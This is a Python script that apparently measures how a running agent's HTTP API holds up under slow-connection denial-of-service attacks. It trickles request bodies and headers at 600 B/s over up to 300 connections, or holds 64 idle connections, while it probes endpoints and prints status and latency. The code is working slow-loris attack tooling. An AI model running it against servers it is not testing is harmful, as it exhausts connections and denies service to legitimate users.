#!/usr/bin/env python3
"""One caller against the others, on a running agent's API: an attacker
holds or trickles connections while a probe asks at a normal pace; prints
each probe's status and latency. Measurement only: asserts nothing.

  attacks.py HOST PORT bodies [HOSTHEADER [split]]
                                            9 bodies of a declared 8 MiB, 1.2 MB sent
                                            at once (with the head, or after it: split),
                                            then 600 B/s; probe POST /api/update
  attacks.py HOST PORT slowbodies           300 declared bodies at 600 B/s; probe GET /api/version
  attacks.py HOST PORT slowheads            300 heads at 600 B/s; probe GET /api/version
  attacks.py HOST PORT idle [PROBEHOST]     64 idle kept-alive connections; probe GET /api/version

ATTACK_SECONDS (environment): how long the attack runs (default 28).
"""
import os
import socket
import sys
import threading
import time

UPDATE_BODY = b'[{"Metric":"bench.attack.probe","Endpoint":"h","Value":1.5,"Timestamp":1700000000}]'


def connect(host, port, source=None):
    s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
    if source:
        s.bind((source, 0))
    s.settimeout(5)
    s.connect((host, port))
    return s


def probe(host, port, request, source=None, limit=30.0):
    t0 = time.monotonic()
    try:
        s = connect(host, port, source)
        s.settimeout(limit)
        s.sendall(request)
        data = b""
        while b"\r\n" not in data:
            got = s.recv(4096)
            if not got:
                break
            data += got
        s.close()
        took = time.monotonic() - t0
        if not data:
            return "closed", took
        return data.split(b"\r\n", 1)[0].split(b" ")[1].decode(), took
    except Exception as e:  # noqa: BLE001 (a measurement: say what happened)
        return type(e).__name__, time.monotonic() - t0


class Trickler:
    """Connections each sending `rate` bytes a second after an opening burst."""

    def __init__(self, host, port, count, opening, piece, rate, reopen=True, source=None, then=b""):
        self.host, self.port, self.opening, self.piece, self.rate = host, port, opening, piece, rate
        self.then = then
        self.reopen, self.source = reopen, source
        self.conns = []
        self.stop = False
        for _ in range(count):
            self.open_one()
        self.t = threading.Thread(target=self.run, daemon=True)
        self.t.start()

    def open_one(self):
        try:
            s = connect(self.host, self.port, self.source)
            s.sendall(self.opening)
            if self.then:
                time.sleep(0.05)  # the head read on its own
                s.sendall(self.then)
            s.setblocking(False)
            self.conns.append(s)
        except OSError:
            pass

    def run(self):
        step = 0.1
        per = max(1, int(self.rate * step))
        while not self.stop:
            time.sleep(step)
            for s in list(self.conns):
                try:
                    s.send(self.piece * per)
                except BlockingIOError:
                    pass
                except OSError:
                    self.conns.remove(s)
                    s.close()
                    if self.reopen:
                        self.open_one()

    def close(self):
        self.stop = True
        self.t.join()
        for s in self.conns:
            s.close()


def main():
    host, port, what = sys.argv[1], int(sys.argv[2]), sys.argv[3]
    seconds = float(os.environ.get("ATTACK_SECONDS", "28"))
    version = ("GET /api/version HTTP/1.1\r\nHost: %s\r\n\r\n" % host).encode()
    update = ("POST /api/update HTTP/1.1\r\nHost: %s\r\nContent-Type: application/json\r\n"
              "Content-Length: %d\r\n\r\n" % (host, len(UPDATE_BODY))).encode() + UPDATE_BODY
    probe_host, req, idle = host, version, []
    if what == "bodies":
        hh = sys.argv[4] if len(sys.argv) > 4 else "x"
        head = ("POST /api/update HTTP/1.1\r\nHost: %s\r\nContent-Length: %d\r\n\r\n" % (hh, 8 << 20)).encode()
        if len(sys.argv) > 5 and sys.argv[5] == "split":
            att = Trickler(host, port, 9, head, b" ", 600, reopen=False, then=b"[" * 1200000)
        else:
            att = Trickler(host, port, 9, head + b"[" * 1200000, b" ", 600, reopen=False)
        req = update
    elif what == "slowbodies":
        head = ("POST /api/update HTTP/1.1\r\nHost: x\r\nContent-Length: %d\r\n\r\n" % (1 << 20)).encode()
        att = Trickler(host, port, 300, head, b" ", 600)
    elif what == "slowheads":
        att = Trickler(host, port, 300, b"GET /api/version HTTP/1.1\r\nHost: x\r\nX-Slow: ", b"a", 600)
    elif what == "idle":
        probe_host = sys.argv[4] if len(sys.argv) > 4 else host
        att = None
        for _ in range(64):
            s = connect(host, port)
            s.sendall(version)
            s.recv(4096)
            idle.append(s)
    else:
        sys.exit("unknown attack " + what)
    time.sleep(1.5)
    end = time.monotonic() + seconds
    n = 0
    while time.monotonic() < end and n < 6:
        status, took = probe(probe_host, port, req)
        n += 1
        print("attack %s: probe %d: %s after %.3f s" % (what, n, status, took), flush=True)
        time.sleep(max(0.0, seconds / 6 - took))
    if att:
        att.close()
    for s in idle:
        s.close()


if __name__ == "__main__":
    main()
